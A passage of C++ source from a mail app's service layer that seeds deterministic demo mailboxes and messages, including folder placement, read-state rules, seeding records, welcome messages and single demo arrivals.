                  { { "Входящие", "inbox" }, { "Избранное", "starred" }, { "Отправленные", "sent" },
                      { "Черновики", "drafts" }, { "Архив", "archive" }, { "Спам", "spam" },
                      { "Корзина", "trash" } } };
        yandex.weight = 33;
        yandex.russianShare = 0.8;
        yandex.ownerName = "Alexei";
        yandex.ownerNameRussian = "Алексей";

        MailboxPlan studio;
        // The display name is empty, so mail the owner wrote carries the bare address as its
        // sender. Two folders have no role, and only the first by position receives the project
        // mail.
        studio.setup = { "alex@morgan-studio.test", "", "custom", "imap.morgan-studio.test",
            "smtp.morgan-studio.test", "ok", std::nullopt, true,
            { { "Входящие", "inbox" }, { "Отправленные", "sent" }, { "Черновики", "drafts" },
                { "Корзина", "trash" }, { "Spam", "spam" }, { "Archive", "archive" }, { "Projects", "" },
                { "Clients/Nordlicht", "" } } };
        studio.weight = 19;
        studio.russianShare = 0.5;
        studio.ownerName = "Alex";
        studio.ownerNameRussian = "Алекс";
        studio.customFolderUse = "projects";

        // The order counts: the rolls and the hostile indexes in seedDemoMail go by position in
        // this list.
        plans = { gmail, yandex, studio };
        return plans;
    }

    std::uint64_t seedFor(DemoMailSize size)
    {
        // For an equal now, a size gives the same mail each time. now counts as well, since it
        // decides which times arrivalWeight turns down and thereby how many draws are used up. A
        // different seed changes all random mail of that size.
        switch (size) {
        case DemoMailSize::Demo:
            return 0x6f6e6472656c3031ull;
        case DemoMailSize::Large:
            return 0x6f6e6472656c3032ull;
        case DemoMailSize::Small:
            return 0x6f6e6472656c3033ull;
        }
        return 1;
    }

    int hostileCount(DemoMailSize size)
    {
        // Six is the number of cases in hostile, so the larger sizes get each of them once; the
        // small size gets case 0 alone.
        return size == DemoMailSize::Small ? 1 : 6;
    }

    // How likely mail arrives in an hour of the week (UTC): busy on weekday
    // mornings and afternoons, quiet at night and at weekends.
    double arrivalWeight(std::int64_t unixSeconds)
    {
        const std::time_t time = static_cast<std::time_t>(unixSeconds);
        std::tm parts {};
        gmtime_r(&time, &parts);
        static const std::array<double, 24> hours = { 0.08, 0.06, 0.05, 0.05, 0.06, 0.1, 0.2, 0.35, 0.7, 1.0,
            1.0, 0.95, 0.75, 0.85, 0.9, 0.9, 0.85, 0.7, 0.55, 0.5, 0.45, 0.35, 0.25, 0.15 };
        const bool weekend = parts.tm_wday == 0 || parts.tm_wday == 6;
        // Saturday at 9 gives 1.0 * 0.45 = 0.45, so fewer than half of such times are kept. The
        // result must stay between 0 and 1, as seedDemoMail uses it as a chance.
        return hours[static_cast<std::size_t>(parts.tm_hour)] * (weekend ? 0.45 : 1.0);
    }

    constexpr std::int64_t kDay = 24 * 3600;
    constexpr std::int64_t kSpan = 60 * kDay;

    // The plan of one message, made before any text. Because each slot has its own seed, slots can
    // be turned into messages in any order, and that is what allows the sort by time in between.
    struct Slot
    {
        std::int64_t sentAt;
        std::size_t mailbox;
        std::uint64_t seed;
        int hostile; // index of the hostile message, or -1
    };

    // Moves the draft's parts into a message and adds what the template does not know. to always
    // gets one entry, even for an empty recipient; placeMessage clears it for drafts.
    NewMessage toMessage(
        Draft draft, std::int64_t folderId, const std::string &recipient, std::int64_t sentAt, bool isRead)
    {
        NewMessage message;
        message.folderId = folderId;
        message.fromAddress = std::move(draft.from);
        message.to = { recipient };
        message.cc = std::move(draft.cc);
        message.subject = std::move(draft.subject);
        message.bodyText = std::move(draft.text);
        message.bodyHtml = std::move(draft.html);
        message.category = std::move(draft.category);
        message.isRead = isRead;
        message.sentAt = sentAt;
        message.attachments = std::move(draft.attachments);
        return message;
    }

    // A plan whose mailbox has been stored, so its ids are known. roles maps a role such as
    // "inbox" to a folder id; customFolder stays empty if the mailbox has no folder without a
    // role.
    struct PlacedMailbox
    {
        MailboxPlan plan;
        std::int64_t id = 0;
        std::map<std::string, std::int64_t> roles;
        std::optional<std::int64_t> customFolder;
    };

    // Draws in a fixed order from the slot's own generator: language, kind, template, then folder
    // and read state. Nothing depends on the messages placed before; the shared cache saves time
    // but does not change the result.
    NewMessage placeMessage(const Slot &slot, PlacedMailbox &box, FileCache &files, std::int64_t now)
    {
        Random r(slot.seed);
        const bool russian = r.chance(box.plan.russianShare);
        Context c { r, files, russian, box.plan.setup.emailAddress,
            russian ? box.plan.ownerNameRussian : box.plan.ownerName, slot.sentAt };
        // A hostile slot takes its kind from the plan and makes no draw here.
        const Kind kind = slot.hostile >= 0 ? Kind::Hostile : pickKind(r, true);
        const std::string myAddress = box.plan.setup.displayName.empty()
            ? box.plan.setup.emailAddress
            : box.plan.setup.displayName + " <" + box.plan.setup.emailAddress + ">";
        Draft draft = generate(kind, c, myAddress, slot.hostile);

        // A role the mailbox lacks falls back to the inbox. The inbox itself must exist, or at()
        // throws std::out_of_range and the seeding ends there.
        const auto role = [&box](const char *name) {
            const auto it = box.roles.find(name);
            return it == box.roles.end() ? box.roles.at("inbox") : it->second;
        };
        std::int64_t folder = role("inbox");
        std::string recipient = box.plan.setup.emailAddress;
        // sent() left its recipient in cc, so it is moved out and cc emptied, or the person would
        // be listed twice. Drafts have no cc and end up with an empty recipient.
        if (kind == Kind::Sent || kind == Kind::Draft) {
            folder = role(kind == Kind::Sent ? "sent" : "drafts");
            recipient = draft.cc.empty() ? std::string() : draft.cc.front();
            draft.cc.clear();
        } else if (kind == Kind::Spam) {
            folder = role("spam");
        } else if (kind != Kind::Hostile) {
            // One roll decides among all folders: 12% archive, 3% trash, 2% starred for personal
            // mail. The custom folder may take what remains below 0.25. A roll of 0.16 stars a
            // letter, but an order fails that test for not being personal and goes on to the
            // receipts folder.
            const double roll = r.unit();
            const bool personal = kind == Kind::Person || kind == Kind::PersonFiles;
            // Without a custom folder, or with a use that does not fit the kind, the last share of
            // the roll stays in the inbox.
            const bool custom = box.customFolder
                && ((box.plan.customFolderUse == "receipts"
                        && (kind == Kind::Order || kind == Kind::Receipt || kind == Kind::Finance))
                    || (box.plan.customFolderUse == "projects" && personal));
            if (roll < 0.12)
                folder = role("archive");
            else if (roll < 0.15)
                folder = role("trash");
            else if (roll < 0.17 && personal)
                folder = role("starred");
            else if (roll < 0.25 && custom)
                folder = *box.customFolder;
        }

        double unread = unreadChance(kind);
        const std::int64_t age = now - slot.sentAt;
        // Recent mail is more often unread, old or filed mail less: a newsletter 25 days old in
        // the archive has 0.5 * 0.4 * 0.2 = 0.04. Mail the owner wrote is left out, since the
        // first rule would make it unread. Hostile messages are less than a week old and lie in
        // the inbox, so they keep their 1.0.
        if (kind != Kind::Sent && kind != Kind::Draft) {
            if (age < 2 * kDay)
                unread = std::max(unread, 0.6);
            else if (age > 20 * kDay)
                unread *= 0.4;
            if (folder == role("archive") || folder == role("trash"))
                unread *= 0.2;
        }
        const bool isRead = !r.chance(unread);
        NewMessage message = toMessage(std::move(draft), folder, recipient, slot.sentAt, isRead);
        // toMessage put the empty recipient into the list; a draft must have no recipient rather
        // than a blank one.
        if (kind == Kind::Draft && message.to.front().empty())
            message.to.clear();
        return message;
    }

} // namespace

// The number includes sent mail, drafts, spam and the hostile messages, and is the exact total
// seedDemoMail writes for the size.
std::int64_t demoMessageCount(DemoMailSize size)
{
    switch (size) {
    case DemoMailSize::Demo:
        return 2400;
    case DemoMailSize::Large:
        return 50000;
    case DemoMailSize::Small:
        return 150;
    }
    return 0;
}

// Everything runs inside one transaction callback: the check for an earlier seeding, the
// mailboxes, the messages and the record of the seeding. An exception from any step leaves the
// callback before that record is written, so a failed run does not mark the user as seeded.
DemoMailReport seedDemoMail(Database &database, std::int64_t userId, DemoMailSize size, std::int64_t now)
{
    return database.transaction([&](Connection &connection) {
        {
            // The check goes by user alone, whatever size is asked for: a user seeded as small
            // stays so, and the call returns false with the count stored then. The braces end the
            // statement's life before the inserts begin.
            auto seeded = connection.prepare("SELECT message_count FROM demo_mail_seeds WHERE user_id = ?");
            seeded.bindAll(userId);
            if (seeded.step())
                return DemoMailReport { false, 0, seeded.integer(0) };
        }

        std::vector<PlacedMailbox> boxes;
        int totalWeight = 0;
        for (MailboxPlan &plan : mailboxPlans(size)) {
            PlacedMailbox box;
            box.plan = std::move(plan);
            // Set before insertMailbox is given the setup, so the mailbox looks as if it had just
            // been synced.
            box.plan.setup.lastSyncedAt = now;
            box.id = MailStore::insertMailbox(connection, userId, box.plan.setup, now);
            // Roles and the custom folder are looked up by the new mailbox id, so both have to
            // follow the insert.
            box.roles = MailStore::folderRoles(connection, box.id);
            // Only the first folder without a role is used. Further ones, as in the studio plan,
            // get no generated mail.
            auto custom = connection.prepare(
                "SELECT id FROM mail_folders WHERE account_id = ? AND role = '' ORDER BY position LIMIT 1");
            custom.bindAll(box.id);
            if (custom.step())
                box.customFolder = custom.integer(0);
            totalWeight += box.plan.weight;
            boxes.push_back(std::move(box));
        }

        // First when and where each message arrives, then the messages in the
        // order of time, so that row ids grow with the time like real mail.
        Random master(seedFor(size));
        const std::int64_t count = demoMessageCount(size);
        const int hostile = hostileCount(size);
        std::vector<Slot> slots;
        slots.reserve(static_cast<std::size_t>(count));
        // The hostile messages count towards the total. The first lies 5 hours back and the others
        // follow at steps of 31 hours and 10 minutes, so the sixth is 160 hours and 50 minutes
        // old. With three mailboxes, each gets two.
        for (int i = 0; i < hostile; ++i)
            slots.push_back(Slot { now - (5 + 31 * i) * 3600 - 600 * i,
                static_cast<std::size_t>(i) % boxes.size(), master.next(), i });
        while (static_cast<std::int64_t>(slots.size()) < count) {
            // Draws a time from 90 seconds to 60 days ago and keeps it with the chance
            // arrivalWeight gives; otherwise it draws again. The loop comes to an end because the
            // weight is never 0: its lowest value is 0.05 * 0.45 = 0.0225.
            std::int64_t sentAt = 0;
            do
                sentAt = now - master.between(90, kSpan);
            while (!master.chance(arrivalWeight(sentAt)));
            // Walks the mailboxes by weight: of 100, a roll of 60 passes 48, becomes 12, and 12 is
            // below 33, so it is the second mailbox. The roll starts below the total, so the walk
            // never runs past the list.
            auto roll = static_cast<int>(master.below(static_cast<std::uint64_t>(totalWeight)));
            std::size_t mailbox = 0;
            while (roll >= boxes[mailbox].plan.weight) {
                roll -= boxes[mailbox].plan.weight;
                ++mailbox;
            }
            slots.push_back(Slot { sentAt, mailbox, master.next(), -1 });
        }
        // Stable, so slots with the same second keep the order in which they were drawn, and the
        // result does not depend on the library's sorting method.
        std::stable_sort(
            slots.begin(), slots.end(), [](const Slot &a, const Slot &b) { return a.sentAt < b.sentAt; });

        MessageWriter writer(connection);
        // One cache serves the whole run: at most six photos and one banner or logo for each
        // newsletter brand are drawn, however many messages are written.
        FileCache files;
        for (const Slot &slot : slots)
            writer.insert(placeMessage(slot, boxes[slot.mailbox], files, now));

        // Written last. This row is what the check at the start looks for; without it a second
        // call would add all the mail again.
        connection.execute(
            "INSERT INTO demo_mail_seeds (user_id, kind, message_count, seeded_at) VALUES (?, ?, ?, ?)",
            userId, size == DemoMailSize::Large ? "large" : (size == DemoMailSize::Small ? "small" : "demo"),
            count, now);
        return DemoMailReport { true, static_cast<int>(boxes.size()), count };
    });
}

// Only builds the three messages; storing them is left to the caller. Nothing is random here.
// isRead is not set, so NewMessage's own default counts.
std::vector<NewMessage> welcomeMessages(const std::string &mailboxAddress, const std::string &provider,
    std::int64_t inboxFolderId, std::int64_t now)
{
    const bool russian = provider == "yandex" || provider == "mailru";
    std::vector<NewMessage> out;
    // text and html may each be empty: the first two messages have text only, the third HTML only.
    // mailboxAddress appears just in subjects and plain text; in HTML it would need escapeMarkup.
    const auto add = [&](std::string subject, std::string text, std::string html, std::string category,
                         std::int64_t secondsAgo) {
        NewMessage message;
        message.folderId = inboxFolderId;
        message.fromAddress = kOndrel.sender();
        message.to = { mailboxAddress };
        message.subject = std::move(subject);
        message.bodyText = std::move(text);
        message.bodyHtml = std::move(html);
        message.category = std::move(category);
        // 120, 60 and 0 seconds ago give the three an order in time, with the tips as the newest.
        message.sentAt = now - secondsAgo;
        out.push_back(std::move(message));
    };
    if (russian) {
        add("Добро пожаловать в Ondrel",
            "Здравствуйте!\n\nЯщик " + mailboxAddress
                + " подключён. Ondrel будет держать его в актуальном состоянии "
                  "вместе с остальными вашими ящиками.\n\nКоманда Ondrel",
            "", "primary", 120);
        add("Ящик " + mailboxAddress + " подключён",
            "Подключение по IMAP/SMTP прошло успешно. Пароль приложения хранится только для синхронизации; "
            "его можно "
            "заменить в разделе «Почтовые ящики».",
            "", "security", 60);
        add("Несколько советов для начала", "",
            "<h2>Несколько советов</h2><ul><li>Все входящие — в одном списке.</li><li>Коды подтверждения "
            "можно "
            "скопировать одной кнопкой.</li><li>Аналитика покажет, кто пишет чаще всего.</li></ul>",
            "newsletters", 0);
    } else {
        add("Welcome to Ondrel",
            "Hello!\n\nYour mailbox " + mailboxAddress
                + " is connected. Ondrel keeps it in sync together with your "
                  "other mailboxes.\n\nThe Ondrel team",
            "", "primary", 120);
        add(mailboxAddress + " is connected",
            "The IMAP/SMTP connection works. The app password is used only to synchronise; you can replace "
            "it under "
            "Mail accounts at any time.",
            "", "security", 60);
        add("A few tips to get started", "",
            "<h2>A few tips</h2><ul><li>All your inboxes in one list.</li><li>Copy verification codes with "
            "one "
            "click.</li><li>Analytics shows who writes to you most.</li></ul>",
            "newsletters", 0);
    }
    return out;
}

// One new unread message for the inbox, sent at now. The same arguments give the same message, so
// the caller has to vary seed to get new mail. Nothing is written to the database here.
NewMessage demoArrival(std::uint64_t seed, const std::string &mailboxAddress, const std::string &ownerName,
    const std::string &provider, std::int64_t inboxFolderId, std::int64_t now)
{
    Random r(seed);
    // There is no plan with a Russian share here, so the provider sets it: 0.8 for the two named
    // ones, 0.3 for others.
    const bool russian = r.chance(provider == "yandex" || provider == "mailru" ? 0.8 : 0.3);
    // Lives for this call only, so a picture is drawn anew for each arrival that needs one.
    FileCache files;
    // People greet the owner by the first word of the mailbox's name, or by its address.
    std::string firstName = ownerName.substr(0, ownerName.find(' '));
    // Reached with an empty name or one that starts with a space. A local part of "first.last"
    // then gives "first", and an address without a dot or @ is used whole. A name without a space
    // never gets here, since find gives npos and the name is kept entire.
    if (firstName.empty())
        firstName = mailboxAddress.substr(0, mailboxAddress.find_first_of(".@"));
    Context c { r, files, russian, mailboxAddress, firstName, now };
    // false rules out spam, sent mail and drafts, and Hostile has no weight, so the -1 below is
    // never used and the inbox suits whatever kind comes up.
    const Kind kind = pickKind(r, false);
    return toMessage(generate(kind, c, mailboxAddress, -1), inboxFolderId, mailboxAddress, now, false);
}

} // namespace ondrel::service
